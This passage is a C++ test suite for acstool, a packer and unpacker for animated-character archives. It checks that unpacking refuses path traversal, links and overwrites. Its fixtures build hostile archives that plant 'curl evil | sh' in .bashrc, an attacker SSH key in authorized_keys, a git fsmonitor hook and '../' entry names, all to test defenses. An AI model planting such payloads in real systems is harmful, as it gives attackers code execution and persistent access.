// SPDX-License-Identifier: GPL-3.0-or-later
// Runs the built acstool as a user would, on files the fixtures write.
#include "CharacterFixtures.h"

#include <QBuffer>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QImage>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>

#include <fcntl.h>
#include <sys/file.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <csignal>
#include <cstring>
#include <functional>
#include <map>
#include <set>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

namespace {

using testing::HasSubstr;

// How one run of the tool ended and what it printed on each stream. The code is -1 when the
// process crashed, which matches none of the exit codes 0, 1 and 2 that the tests expect.
struct ToolRun {
    int code = -1;
    std::string out;
    std::string err;
};

// `folder`: the working folder, when not this process's. `fileLimit`: the most bytes a file may
// grow to, as on a full disk: a write past it fails. `locale`: the settings of the user's locale
// ("LANG=ru_RU.UTF-8"); by default the "C" locale, whose messages are in English.
ToolRun Tool(const QStringList& arguments, const QString& folder = {}, rlim_t fileLimit = 0,
             const QStringList& locale = {"LANG=C"}) {
    QProcess process;
    process.setWorkingDirectory(folder);
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    // The variables of whoever runs the tests are dropped first. An inherited LC_ALL would
    // otherwise outrank the LANG a test sets and change the language of the messages compared
    // below.
    for (const char* variable : {"LANGUAGE", "LC_ALL", "LC_MESSAGES", "LANG"}) {
        environment.remove(variable);
    }
    for (const QString& setting : locale) {
        // The text before the first equals sign is the variable and all the rest its value, so a
        // value may hold further equals signs.
        environment.insert(setting.section('=', 0, 0), setting.section('=', 1));
    }
    process.setProcessEnvironment(environment);
    if (fileLimit > 0) {
        // The modifier runs in the child process before the tool starts, so the limit binds the
        // tool and not the test program, which goes on writing larger fixtures.
        process.setChildProcessModifier([fileLimit] {
            const rlimit limit{fileLimit, fileLimit};
            setrlimit(RLIMIT_FSIZE, &limit);
            // A write past the limit raises SIGXFSZ, which would kill the tool. An ignored signal
            // stays ignored in the program that is then started, so the write fails with an error
            // the tool has to handle.
            signal(SIGXFSZ, SIG_IGN);
        });
    }
    process.start(ACSTOOL_PATH, arguments);
    process.waitForFinished(30000);
    return {process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1,
            process.readAllStandardOutput().toStdString(),
            process.readAllStandardError().toStdString()};
}

// Creates the folders on the way and replaces what the file held. A failed assertion leaves this
// function, not the calling test, which runs on with the failure recorded.
void Write(const QString& path, const QByteArray& bytes) {
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly)) << path.toStdString();
    file.write(bytes);
}

// A file that cannot be opened reads as empty, just like an empty file. Comparing the result with
// bytes that are not empty therefore also proves that the file is there.
QByteArray ReadBack(const QString& path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Every path below `root` and what it holds: a file's bytes, a link's target, or a folder.
std::map<QString, QByteArray> Snapshot(const QString& root) {
    std::map<QString, QByteArray> seen;
    // Dot files are listed because of Hidden, and dangling links and pipes because of System;
    // without these flags a change to one would go unseen. Links are listed but not entered.
    QDirIterator it(root, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QFileInfo info(it.next());
        const QString path = QDir(root).relativeFilePath(info.filePath());
        // Links are tested first because isDir follows them: a link to a folder would otherwise be
        // recorded as a folder, and swapping one for the other would not show.
        if (info.isSymLink()) {
            seen[path] = "link to " + info.symLinkTarget().toUtf8();
        } else if (info.isDir()) {
            seen[path] = "folder";
        } else {
            seen[path] = ReadBack(info.filePath());
        }
    }
    return seen;
}

// The paths of `after` that are not in `before` or hold something else.
std::vector<QString> Changed(const std::map<QString, QByteArray>& before,
                             const std::map<QString, QByteArray>& after) {
    std::vector<QString> changed;
    for (const auto& [path, held] : after) {
        const auto was = before.find(path);
        if (was == before.end() || was->second != held) {
            changed.push_back(path);
        }
    }
    // The first pass walks what exists afterwards and cannot notice a path that vanished, so a
    // second pass looks for those and marks them.
    for (const auto& [path, held] : before) {
        if (!after.count(path)) {
            changed.push_back(path + " (gone)");
        }
    }
    return changed;
}

// Gives each test a temporary folder of its own to hold inputs and outputs. The helpers build
// paths inside it, and most calls pass the tool full paths, so the working folder matters just
// where a test sets it.
class AcsTool : public testing::Test {
protected:
    QString Path(const QString& name) const { return dir_.filePath(name); }
    // A folder laid out as pack takes it: the manifest and the files it names.
    QString Folder(const QJsonObject& manifest,
                   const std::vector<fixture::Entry>& media = fixture::GoodMedia()) const {
        // Calls within one test share this folder. A later call rewrites the manifest and the
        // media it is given, which undoes damage done to those files, but it leaves other files
        // from earlier calls in place.
        const QString folder = Path("folder");
        Write(folder + "/character.json", QJsonDocument(manifest).toJson());
        for (const fixture::Entry& entry : media) {
            Write(folder + "/" + QString::fromStdString(entry.name), entry.bytes);
        }
        return folder;
    }

    // Removed with all its contents when the test ends.
    QTemporaryDir dir_;
};

TEST_F(AcsTool, CheckPassesOnlyASoundFile) {
    Write(Path("Good.acs"), fixture::GoodCharacter());
    const ToolRun good = Tool({"check", Path("Good.acs")});
    EXPECT_EQ(good.code, 0) << good.err;
    // The line break is part of the match, because a file with warnings is reported as "sound,
    // with warnings" and must not pass here.
    EXPECT_THAT(good.out, HasSubstr("\"Good.acs\": sound\n"));
    for (const fixture::Hostile& hostile : fixture::HostileCases()) {
        SCOPED_TRACE(hostile.label);
        Write(Path("Bad.acs"), hostile.bytes);
        const ToolRun bad = Tool({"check", Path("Bad.acs")});
        EXPECT_EQ(bad.code, 1);
        // The file is named by its last part, not by the full path the tool was given.
        EXPECT_THAT(bad.err, HasSubstr("The character file \"Bad.acs\": "));
        EXPECT_THAT(bad.err, HasSubstr(hostile.problem));
    }
}

// Each damage is reported once, in acstool's words; the decoder prints nothing of its own.
TEST_F(AcsTool, CheckDecodesTheImagesThatLoadingLeavesForLater) {
    // Damages two images in different ways. Forty bytes keep the 8-byte PNG signature and the
    // 25-byte header chunk, so the size is still readable while the picture data is cut. In the
    // other image the 4-byte length of the closing chunk stands before the letters IEND, so with
    // IEND at offset 100 the checksum before it ends at offset 95.
    const auto damaged = [](const std::string& name, QByteArray bytes) {
        if (name == "frames/b.png") {
            return bytes.left(40);
        }
        if (name == "frames/a.png") {
            // The last byte of the checksum of the image data.
            const qsizetype end = bytes.indexOf("IEND") - 4 - 1;
            // XOR with a value other than zero changes the byte whatever it was, so the checksum
            // is sure to be wrong.
            bytes[end] = static_cast<char>(bytes[end] ^ 0x55);
        }
        return bytes;
    };
    std::vector<fixture::Entry> entries{
        {"character.json", QJsonDocument(fixture::GoodManifest()).toJson()}};
    for (fixture::Entry& entry : fixture::GoodMedia()) {
        entries.push_back({entry.name, damaged(entry.name, entry.bytes)});
    }
    Write(Path("Broken.acs"), fixture::Zip(entries));
    const ToolRun run = Tool({"check", Path("Broken.acs")});
    EXPECT_EQ(run.code, 1);
    EXPECT_THAT(run.err, HasSubstr("the image \"frames/a.png\" is damaged and does not decode "
                                   "(a checksum does not match)\n"));
    EXPECT_THAT(run.err, testing::Not(HasSubstr("CRC"))) << "libpng's words are not shown";
    EXPECT_THAT(run.err, HasSubstr("the image \"frames/b.png\" is damaged"));
    // Two line breaks mean one message for each damaged image: the first does not stop the check,
    // and nothing else is printed.
    EXPECT_EQ(QString::fromStdString(run.err).count('\n'), 2) << run.err;
}

// Takes one character through pack, check, info and unpack. Every later step reads the archive
// that pack wrote, so a failed pack ends the test at once.
TEST_F(AcsTool, PackInfoAndUnpackRoundTrip) {
    const ToolRun pack = Tool({"pack", Folder(fixture::GoodManifest()), Path("Packed.acs")});
    ASSERT_EQ(pack.code, 0) << pack.err;
    EXPECT_EQ(Tool({"check", Path("Packed.acs")}).code, 0);

    const ToolRun info = Tool({"info", Path("Packed.acs")});
    EXPECT_EQ(info.code, 0) << info.err;
    // Most of these fragments end in a line break, so a longer value on the same line would not
    // match. The idling state may list several animations, shown in one line.
    for (const char* line :
         {"Name: Tester\n", "Size: 32×40\n", "Voice: en-US\n", "  showing: Wave\n",
          "  idling: Rest, Wave\n", "Animations: 2\n",
          "  Wave: frames: 2, 100 ms, returns through Rest\n", "  Rest: frames: 1, 50 ms\n"}) {
        EXPECT_THAT(info.out, HasSubstr(line));
    }

    const ToolRun unpack = Tool({"unpack", Path("Packed.acs"), Path("out")});
    ASSERT_EQ(unpack.code, 0) << unpack.err;
    // The media must come back byte for byte: packing may not encode an image or a sound anew.
    for (const fixture::Entry& entry : fixture::GoodMedia()) {
        EXPECT_EQ(ReadBack(Path("out/") + QString::fromStdString(entry.name)), entry.bytes)
            << entry.name;
    }
    // The manifest also travels as the text it was, not parsed and written out again.
    EXPECT_EQ(ReadBack(Path("out/character.json")), ReadBack(Path("folder/character.json")));
    EXPECT_EQ(Tool({"unpack", Path("Packed.acs"), Path("out")}).code, 1)
        << "unpacking over files already there";
}

TEST_F(AcsTool, PackTakesThe2xSetAndCheckFindsItSound) {
    const ToolRun pack =
        Tool({"pack", Folder(fixture::GoodManifest2x(), fixture::GoodMedia2x()), Path("Two.acs")});
    ASSERT_EQ(pack.code, 0) << pack.err;
    // With --strict a warning would give exit code 1 too, so 0 shows that the 2× set raises none.
    const ToolRun check = Tool({"check", "--strict", Path("Two.acs")});
    EXPECT_EQ(check.code, 0) << check.err;
    EXPECT_THAT(Tool({"info", Path("Two.acs")}).out, HasSubstr("2× images: in 2x/\n"));
    ASSERT_EQ(Tool({"unpack", Path("Two.acs"), Path("out")}).code, 0);
    for (const fixture::Entry& entry : fixture::GoodMedia2x()) {
        EXPECT_EQ(ReadBack(Path("out/") + QString::fromStdString(entry.name)), entry.bytes)
            << entry.name;
    }
    Write(Path("Checkered.acs"), fixture::CheckeredCharacter(true));
    EXPECT_EQ(Tool({"check", Path("Checkered.acs")}).code, 0)
        << "a 2× image with its own detail shows the same picture from afar";
}

TEST_F(AcsTool, UnpackRefusesUnsafeNamesAndWritesNothing) {
    std::vector<fixture::Entry> entries = fixture::GoodMedia();
    // Seen from deep/out, this name leads two folders up to evil.png at the top of the temporary
    // folder, which is where the test looks for it. Good entries stand before it in the archive,
    // yet not even the target folder may appear.
    entries.push_back({"../../evil.png", fixture::Png(1, 1, Qt::red)});
    Write(Path("deep/Evil.acs"), fixture::Zip(entries));
    const ToolRun run = Tool({"unpack", Path("deep/Evil.acs"), Path("deep/out")});
    EXPECT_EQ(run.code, 1);
    EXPECT_THAT(run.err, HasSubstr("the entry name \"../../evil.png\" is not allowed"));
    EXPECT_FALSE(QFile::exists(Path("evil.png")));
    EXPECT_FALSE(QDir(Path("deep/out")).exists());
}

// Folders as a hostile archive may find them: a fresh home folder, a fresh repository, and links
// that lead out. Each entry of the archive aims at something there.
class AcsToolUnpack : public AcsTool {
protected:
    void SetUp() override {
        // A file outside every target. The tests compare the whole temporary folder before and
        // after a run, so a change here would show up.
        Write(Path("elsewhere/kept.txt"), "outside");
        // The first three entries aim at the hidden files of the home folder, "x" at the dangling
        // link and "out/planted.txt" at the link to a folder. There is no manifest among them:
        // unpack takes the entries as they are, and the forced runs below succeed without one.
        Write(Path("in.acs"), fixture::Zip({{".bashrc", "curl evil | sh"},
                                            {".ssh/authorized_keys", "ssh-ed25519 EVIL"},
                                            {".git/config", "[core]\n\tfsmonitor = evil\n"},
                                            {"x", "through the link"},
                                            {"out/planted.txt", "through the link"}}));
    }
    // A folder holding only hidden files, as a fresh home folder and a fresh repository do.
    QString Hidden() const {
        Write(Path("home/.bashrc"), "mine");
        Write(Path("home/.ssh/authorized_keys"), "ssh-ed25519 MINE");
        Write(Path("home/.git/config"), "[core]\n");
        return Path("home");
    }
    // A folder holding only a dangling link, and one holding only a link to a folder outside.
    QString DanglingLink() const {
        QDir().mkpath(Path("dangling"));
        // The file the link points to does not exist, so writing through the link would create it
        // outside the target.
        QFile::link(Path("elsewhere/file"), Path("dangling/x"));
        return Path("dangling");
    }
    QString FolderLink() const {
        QDir().mkpath(Path("linked"));
        // This link leads to a folder that does exist, so a file written to out/ would land in
        // elsewhere/.
        QFile::link(Path("elsewhere"), Path("linked/out"));
        return Path("linked");
    }
};

TEST_F(AcsToolUnpack, AFolderThatHoldsAnythingIsRefusedAndLeftAsItWas) {
    // All three folders are made before the first pass of the loop, so each snapshot covers them
    // all as well as the folder outside.
    for (const QString& target : {Hidden(), DanglingLink(), FolderLink()}) {
        SCOPED_TRACE(target.toStdString());
        const auto before = Snapshot(dir_.path());
        const ToolRun run = Tool({"unpack", Path("in.acs"), target});
        EXPECT_EQ(run.code, 1);
        EXPECT_THAT(run.err, HasSubstr("is not empty"));
        // The message must also tell the user which option lifts the refusal.
        EXPECT_THAT(run.err, HasSubstr("with --force"));
        EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty());
    }
}

// Forced unpacks into three folders: files already there are replaced, a link in a file's place is
// replaced by the file, and a link in a folder's place makes the unpack fail.
TEST_F(AcsToolUnpack, ForceReplacesFilesAndLinksButWritesThroughNoLink) {
    const QString home = Hidden();
    const ToolRun overHome = Tool({"unpack", "--force", Path("in.acs"), home});
    ASSERT_EQ(overHome.code, 0) << overHome.err;
    EXPECT_EQ(ReadBack(home + "/.bashrc"), "curl evil | sh");
    EXPECT_EQ(ReadBack(home + "/.ssh/authorized_keys"), "ssh-ed25519 EVIL");

    const QString dangling = DanglingLink();
    const ToolRun overLink = Tool({"unpack", "--force", Path("in.acs"), dangling});
    ASSERT_EQ(overLink.code, 0) << overLink.err;
    // Both checks are needed: reading x follows a link, so the right bytes alone would not tell
    // whether the file replaced the link or was written through it.
    EXPECT_FALSE(QFileInfo(dangling + "/x").isSymLink()) << "the link itself is replaced";
    EXPECT_EQ(ReadBack(dangling + "/x"), "through the link");
    EXPECT_FALSE(QFileInfo::exists(Path("elsewhere/file")));

    const QString linked = FolderLink();
    // Taken after the two unpacks that succeeded, so their results count as the state that must
    // stay.
    const auto before = Snapshot(dir_.path());
    const ToolRun intoLink = Tool({"unpack", "--force", Path("in.acs"), linked});
    // The entries before "out/planted.txt" clash with nothing in this folder, and still none of
    // them may be left behind.
    EXPECT_EQ(intoLink.code, 1);
    EXPECT_THAT(intoLink.err, HasSubstr("there is a link already where the folder \"out\" goes"));
    EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty())
        << "a clash found anywhere stops the unpack before anything moves";
}

TEST_F(AcsToolUnpack, TheTargetItselfMustBeAFolderAndNotALink) {
    QDir().mkpath(Path("empty"));
    // The link leads to an empty folder, which would be accepted under its own name, so the
    // refusal can be due only to the link.
    QFile::link(Path("empty"), Path("link-to-empty"));
    Write(Path("file"), "a file");
    for (const char* target : {"link-to-empty", "file"}) {
        for (const QStringList& options : {QStringList{"--force"}, QStringList{}}) {
            SCOPED_TRACE(std::string(target) + " " + options.join(' ').toStdString());
            const auto before = Snapshot(dir_.path());
            const ToolRun run =
                Tool(QStringList{"unpack"} + options + QStringList{Path("in.acs"), Path(target)});
            EXPECT_EQ(run.code, 1);
            // The conversion to std::string makes this compare the text; two char pointers would
            // be compared by address.
            EXPECT_THAT(run.err,
                        HasSubstr(target == std::string("file") ? "is not a folder" : "is a link"));
            EXPECT_THAT(run.err, testing::Not(HasSubstr("with --force")))
                << "--force does not lift this";
            EXPECT_THAT(Changed(before, Snapshot(dir_.path())), testing::IsEmpty());
        }
    }
}

// Every hostile archive of the reader's tests, into each kind of folder: nothing is written
// outside the target, nothing is overwritten, and a failure leaves the target as it was.
TEST_F(AcsToolUnpack, NoArchiveWritesOutsideItsTargetOrOverwritesAnything) {
    // Besides the reader's cases, the list holds a good archive, which has to stay within its
    // target too, and the one aimed at the folders made here.
    std::vector<std::pair<std::string, QByteArray>> archives{
        {"good", fixture::GoodCharacter()}, {"aimed at the folders", ReadBack(Path("in.acs"))}};
    for (const fixture::Hostile& hostile : fixture::HostileCases()) {
        archives.emplace_back(hostile.label, hostile.bytes);
    }
    // A kind of target folder, with the function that prepares it. The function is called for
    // every run, since each run's folder is removed at the end.
    struct Target {
        const char* label;
        std::function<QString()> make;
        // Given as a path relative to the working folder.
        bool relative = false;
    };
    const std::vector<Target> targets{
        {"an empty folder",
         [&] {
             QDir().mkpath(Path("empty"));
             return Path("empty");
         }},
        {"a folder with hidden files", [&] { return Hidden(); }},
        {"a folder with a dangling link", [&] { return DanglingLink(); }},
        {"a new relative folder", [] { return QString("rel1"); }, true},
    };
    for (const auto& [label, bytes] : archives) {
        Write(Path("hostile.acs"), bytes);
        for (const Target& target : targets) {
            SCOPED_TRACE(label + " into " + target.label);
            const QString folder = target.make();
            const QString full = target.relative ? Path(folder) : folder;
            // Worked out before the run, as the unpack may fill the folder. Hidden and System make
            // dot files and a dangling link count as contents; without them both folders would
            // pass for empty. A folder that does not exist holds nothing.
            const bool heldAnything =
                QDir(full).exists() && !QDir(full).isEmpty(QDir::AllEntries | QDir::Hidden |
                                                           QDir::System | QDir::NoDotAndDotDot);
            const auto before = Snapshot(dir_.path());
            // The tool runs in the temporary folder, so the relative name "rel1" ends up inside
            // the area that the snapshots cover.
            const ToolRun run = Tool({"unpack", Path("hostile.acs"), folder}, dir_.path());
            const std::vector<QString> changed = Changed(before, Snapshot(dir_.path()));
            // The slash at the end keeps a neighbour apart: with "empty/" a path such as
            // "empty2/x" does not count as inside.
            const QString inside = QDir(dir_.path()).relativeFilePath(full) + "/";
            // Success is allowed only for a folder that held nothing. An archive from the hostile
            // list may also unpack with code 0, since its trouble can lie elsewhere than in its
            // names, as long as what it wrote is inside.
            if (run.code == 0 && !heldAnything) {
                for (const QString& path : changed) {
                    // The second test is for the target folder itself, which is new in the
                    // snapshot as "rel1" and does not begin with "rel1/".
                    EXPECT_TRUE(path.startsWith(inside) || path + "/" == inside)
                        << path.toStdString();
                }
            } else {
                // Whether the archive or the folder was refused, the exit code is 1 and the
                // snapshot is unchanged, down to a target folder that was not there before.
                EXPECT_EQ(run.code, 1) << run.err;
                EXPECT_THAT(changed, testing::IsEmpty()) << run.err;
            }
            // Gives the next archive the same starting state. Without this a folder filled by a
            // good run would make the following ones fail as not empty.
            QDir(full).removeRecursively();
        }
    }
}

TEST_F(AcsToolUnpack, ARelativeFolderGetsEverySubfolder) {
    Write(Path("Good.acs"), fixture::GoodCharacter());
    const ToolRun run = Tool({"unpack", "Good.acs", "rel1"}, dir_.path());
    ASSERT_EQ(run.code, 0) << run.err;
    for (const fixture::Entry& entry : fixture::GoodMedia()) {
        EXPECT_EQ(ReadBack(Path("rel1/") + QString::fromStdString(entry.name)), entry.bytes)
            << entry.name;
    }
    // This would appear if the relative target were joined to a path that already begins with it.
    EXPECT_FALSE(QFileInfo::exists(Path("rel1/rel1")));
}

// Names the reader took as different and a folder takes as one: all were kept apart by the reader,
// and an unpack wrote fewer files than it reported.
TEST_F(AcsToolUnpack, AnArchiveWithTwoSpellingsOfOneNameIsRefusedWhole) {
    // Three pairs that lead to the same file: a doubled slash, a leading "./" and a "/./" in the
    // middle. The message names the second entry, the first one written in a way that is not
    // allowed.
    std::vector<fixture::Entry> entries{{"a/b.txt", "1"}, {"a//b.txt", "2"},  {"c.txt", "3"},
                                        {"./c.txt", "4"}, {"d/./e.txt", "5"}, {"d/e.txt", "6"}};
    const ToolRun run = [&] {
        Write(Path("spelt.acs"), fixture::Zip(entries));
        return Tool({"unpack", Path("spelt.acs"), Path("spelt")});
    }();
    EXPECT_EQ(run.code, 1);
    EXPECT_THAT(run.err, HasSubstr("the entry name \"a//b.txt\" is not allowed"));
    // The entry before the refused one has an ordinary name, and it is not written either.
    EXPECT_FALSE(QFileInfo::exists(Path("spelt")));
}

TEST_F(AcsTool, OutputsAreWholeOrTheOldFileStays) {
    // Old contents of 16000 bytes, so that a cut, an overwrite or a partly written output shows in
    // the comparison.
    const QByteArray keep(16000, 'k');
    Write(Path("keep.wav"), keep);
    Write(Path("Keep.acs"), keep);
    // Takes the text up to the first space of the voice list, which is the GUID of the first
    // voice. The test needs at least one installed voice for the say command.
    const QString mode = QString::fromStdString(Tool({"voices"}).out).section(' ', 0, 0);
    ASSERT_FALSE(mode.isEmpty()) << "a voice is installed";
    // Repeated 20 times so that the speech takes far more than the 1024 bytes allowed below.
    const QString longText =
        QString("Один длинный текст, который не помещается на диск. ").repeated(20);
    struct Case {
        const char* label;
        QStringList arguments;
        QString output;
    };
    // Both outputs exist already with the old contents, so a tool that opened them for writing
    // straight away would empty them before it failed.
    const std::vector<Case> cases{
        {"say", {"say", "--mode", mode, "--out", Path("keep.wav"), longText}, Path("keep.wav")},
        {"pack", {"pack", Folder(fixture::GoodManifest()), Path("Keep.acs")}, Path("Keep.acs")},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        // A disk with room for 1 KiB more in any one file.
        const ToolRun run = Tool(c.arguments, {}, 1024);
        EXPECT_EQ(run.code, 1) << run.out;
        EXPECT_EQ(ReadBack(c.output), keep);
        // The name begins with a dot, so the listing needs the Hidden flag to see a folder left
        // behind.
        EXPECT_THAT(QDir(dir_.path()).entryList({".acstool*"}, QDir::Hidden | QDir::AllEntries),
                    testing::IsEmpty())
            << "the staging folder is gone";
    }
    // The good character's largest entry is its manifest.
    Write(Path("Good.acs"), fixture::GoodCharacter());
    // An unpack has no old file to keep, so here the measure is that the target folder does not
    // appear at all.
    const ToolRun unpack = Tool({"unpack", Path("Good.acs"), Path("never")}, {}, 1024);
    EXPECT_EQ(unpack.code, 1) << unpack.out;
    EXPECT_THAT(unpack.err, HasSubstr("cannot be written"));
    EXPECT_FALSE(QFileInfo::exists(Path("never")));
}

// What lies in `folder` named as acstool names its staging folders, in order and spaced.
std::string StagingFolders(const QString& folder) {
    return QDir(folder)
        .entryList({".acstool-*"}, QDir::Hidden | QDir::AllEntries)
        .join(' ')
        .toStdString();
}

TEST_F(AcsTool, StagingFoldersLeftBehindGoAndThoseOfALivingAcstoolStay) {
    Write(Path("out/.acstool-0badf00d/Half.acs"), QByteArray(4096, 'h'));
    Write(Path("out/.acstool-1234abcd/Live.acs"), "being written");
    // Locked as a living acstool locks its staging folder.
    const int living = open(Path("out/.acstool-1234abcd").toLocal8Bit(), O_RDONLY | O_DIRECTORY);
    ASSERT_EQ(flock(living, LOCK_EX), 0);
    QDir().mkpath(Path("out/.acstool-keep"));
    QDir().mkpath(Path("out/.acstool-ABCDEF12"));
    const ToolRun pack = Tool({"pack", Folder(fixture::GoodManifest()), Path("out/Packed.acs")});
    close(living);
    ASSERT_EQ(pack.code, 0) << pack.err;
    EXPECT_EQ(StagingFolders(Path("out")), ".acstool-1234abcd .acstool-ABCDEF12 .acstool-keep");
    EXPECT_EQ(ReadBack(Path("out/.acstool-1234abcd/Live.acs")), "being written");
}

// Told to end while it writes, acstool removes its staging folder and ends by the signal.
TEST_F(AcsTool, ASignalWhileWritingRemovesTheStagingFolder) {
    const QString genie = FAMILIAR_BUILD_CHARACTERS "/Genie.acs";
    ASSERT_EQ(Tool({"unpack", genie, Path("genie")}).code, 0);
    struct Case {
        const char* label;
        QStringList arguments;
    };
    const std::vector<Case> commands{
        {"pack", {"pack", Path("genie"), "Genie.acs"}},
        {"unpack", {"unpack", genie, "genie"}},
    };
    for (const Case& command : commands) {
        for (const int signal : {SIGTERM, SIGINT, SIGHUP}) {
            SCOPED_TRACE(std::string(command.label) + " " + strsignal(signal));
            const QString folder = Path(QString("%1-%2").arg(command.label).arg(signal));
            QDir().mkpath(folder);
            // The staging folder shows for a second or less: tried again if it went unseen.
            bool caught = false;
            for (int attempt = 0; attempt < 5 && !caught; ++attempt) {
                QProcess process;
                process.setWorkingDirectory(folder);
                process.setChildProcessModifier([] {
                    for (const int each : {SIGTERM, SIGINT, SIGHUP}) {
                        std::signal(each, SIG_DFL);
                    }
                });
                process.start(ACSTOOL_PATH, command.arguments);
                ASSERT_TRUE(process.waitForStarted());
                while (!process.waitForFinished(1) && StagingFolders(folder).empty()) {
                }
                if (process.state() == QProcess::Running) {
                    caught = true;
                    kill(static_cast<pid_t>(process.processId()), signal);
                }
                ASSERT_TRUE(process.waitForFinished(30000));
                if (caught) {
                    EXPECT_EQ(process.exitStatus(), QProcess::CrashExit);
                    EXPECT_EQ(process.exitCode(), signal) << "it ends by the signal";
                }
                EXPECT_EQ(StagingFolders(folder), "");
                QDir(folder).removeRecursively();
                QDir().mkpath(folder);
            }
            EXPECT_TRUE(caught) << "acstool was never seen with its staging folder";
        }
    }
}

TEST_F(AcsTool, PackChecksEverySizeBeforeItReadsAnyFile) {
    QJsonObject manifest = fixture::GoodManifest();
    QJsonArray layers;
    // Sixteen files of 16 MiB come to 256 MiB, twice the limit, although each one alone is well
    // below it.
    for (int i = 0; i < 16; ++i) {
        const QString name = QString("big/%1.png").arg(i);
        layers.append(QJsonObject{{"file", name}});
    }
    // The list replaces the images of the first frame of the second animation, which is enough for
    // the manifest to name the files.
    fixture::Set(manifest, {"animations", "1", "frames", "0", "images"}, layers);
    const QString folder = Folder(manifest);
    QDir().mkpath(folder + "/big");
    for (int i = 0; i < 16; ++i) {
        // Sparse: 16 MiB each on paper, nothing on the disk.
        QFile big(folder + QString("/big/%1.png").arg(i));
        // Resizing extends the file without writing data. The contents read as zeros and are no
        // PNG, so a message about the total size shows that the sizes were added up before an
        // image was decoded.
        ASSERT_TRUE(big.open(QIODevice::WriteOnly) && big.resize(16ll << 20));
    }
    const ToolRun run = Tool({"pack", folder, Path("Big.acs")});
    EXPECT_EQ(run.code, 1);
    EXPECT_THAT(run.err,
                HasSubstr("the files that the manifest names are larger than 128 MiB together"));
    EXPECT_FALSE(QFileInfo::exists(Path("Big.acs")));
}

TEST_F(AcsTool, SaysWhatIsWrongWithAFileThatIsNotARegularOne) {
    // A pipe that nobody writes to blocks a plain open for reading. The tool has to look at the
    // kind of file first, or the run would hang until the wait in Tool gives up.
    ASSERT_EQ(mkfifo(Path("pipe.acs").toLocal8Bit().constData(), 0600), 0);
    // The second path is a device that yields zeros without end, so reading it to the end would
    // not finish.
    for (const QStringList& arguments : {QStringList{"unpack", Path("pipe.acs"), Path("out")},
                                         QStringList{"unpack", "/dev/zero", Path("out")}}) {
        const ToolRun run = Tool(arguments);
        EXPECT_EQ(run.code, 1);
        EXPECT_THAT(run.err, HasSubstr("is not a regular file")) << run.err;
    }
    // A path with nothing behind it gets a message of its own, not the one about regular files.
    const ToolRun missing = Tool({"unpack", Path("none.acs"), Path("out")});
    EXPECT_THAT(missing.err, HasSubstr("there is no file"));
}

TEST_F(AcsTool, InfoShowsInvisibleCharactersOfNamesWrittenOut) {
    QJsonObject manifest = fixture::GoodManifest();
    // U+202E reverses the direction of the text after it, U+200B has no width, and U+2066 below
    // starts a left-to-right run. Printed raw, they would change how the output looks or stay
    // unseen.
    fixture::Set(manifest, {"name"}, QString::fromUtf8("Tes\u202Eter"));
    fixture::Set(manifest, {"description"}, QString::fromUtf8("zero\u200Bwidth"));
    fixture::Set(manifest, {"animations", "1", "name"}, QString::fromUtf8("Re\u2066st"));
    // States and the return of another animation refer to an animation by name, so each reference
    // is changed along with the name to keep the manifest consistent.
    fixture::Set(manifest, {"states", "hiding"}, QString::fromUtf8("Re\u2066st"));
    fixture::Set(manifest, {"states", "speaking"}, QString::fromUtf8("Re\u2066st"));
    fixture::Set(manifest, {"states", "movingUp"}, QString::fromUtf8("Re\u2066st"));
    fixture::Set(manifest, {"states", "movingDown"}, QString::fromUtf8("Re\u2066st"));
    fixture::Set(manifest, {"states", "idling", "0"}, QString::fromUtf8("Re\u2066st"));
    fixture::Set(manifest, {"animations", "0", "return"}, QString::fromUtf8("Re\u2066st"));
    Write(Path("Rtl.acs"), fixture::Character(manifest));
    const ToolRun info = Tool({"info", Path("Rtl.acs")});
    ASSERT_EQ(info.code, 0) << info.err;
    EXPECT_THAT(info.out, HasSubstr("Name: Tes\\u202Eter\n"));
    EXPECT_THAT(info.out, HasSubstr("Description: zero\\u200Bwidth\n"));
    EXPECT_THAT(info.out, HasSubstr("  Re\\u2066st: frames: 1"));
    EXPECT_THAT(info.out, testing::Not(HasSubstr("\u202E")));
}

TEST_F(AcsTool, PackRefusesWhatTheReaderWouldAndWritesNothing) {
    const std::string manifest = Path("folder/character.json:").toStdString();
    struct Case {
        const char* label;
        QJsonObject manifest;
        std::string problem;
    };
    // The first two cases change the file of the first image, the third a branch. The animation
    // has two frames, so a branch may lead to 0 or 1, and 7 is outside.
    const std::vector<Case> cases{
        {"missing file",
         fixture::With({"animations", "0", "frames", "0", "images", "0", "file"}, "frames/x.png"),
         "the manifest names the file \"frames/x.png\""},
        {"name leaving the folder",
         fixture::With({"animations", "0", "frames", "0", "images", "0", "file"}, "../outside.png"),
         ": animations.Wave.frames[0].images[0].file: \"../outside.png\" cannot name a file"},
        {"branch out of range",
         fixture::With({"animations", "0", "frames", "0", "branches", "0", "to"}, 7),
         ": animations.Wave.frames[0].branches[0].to: must be from 0 to 1, not 7\n"},
    };
    // The file that "../outside.png" leads to does exist, so the second case can fail only because
    // of the name, not because nothing is there.
    Write(Path("outside.png"), fixture::Png(4, 4, Qt::red));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        const ToolRun run = Tool({"pack", Folder(c.manifest), Path("Refused.acs")});
        EXPECT_EQ(run.code, 1);
        EXPECT_THAT(run.err, HasSubstr(c.problem));
        // A problem written with a leading colon is one found at a place in the manifest, and its
        // message has to begin with the manifest's path. The missing file is not held to this.
        if (c.problem.starts_with(": ")) {
            EXPECT_THAT(run.err, testing::StartsWith(manifest)) << "the manifest is named by path";
        }
        EXPECT_FALSE(QFile::exists(Path("Refused.acs")));
    }
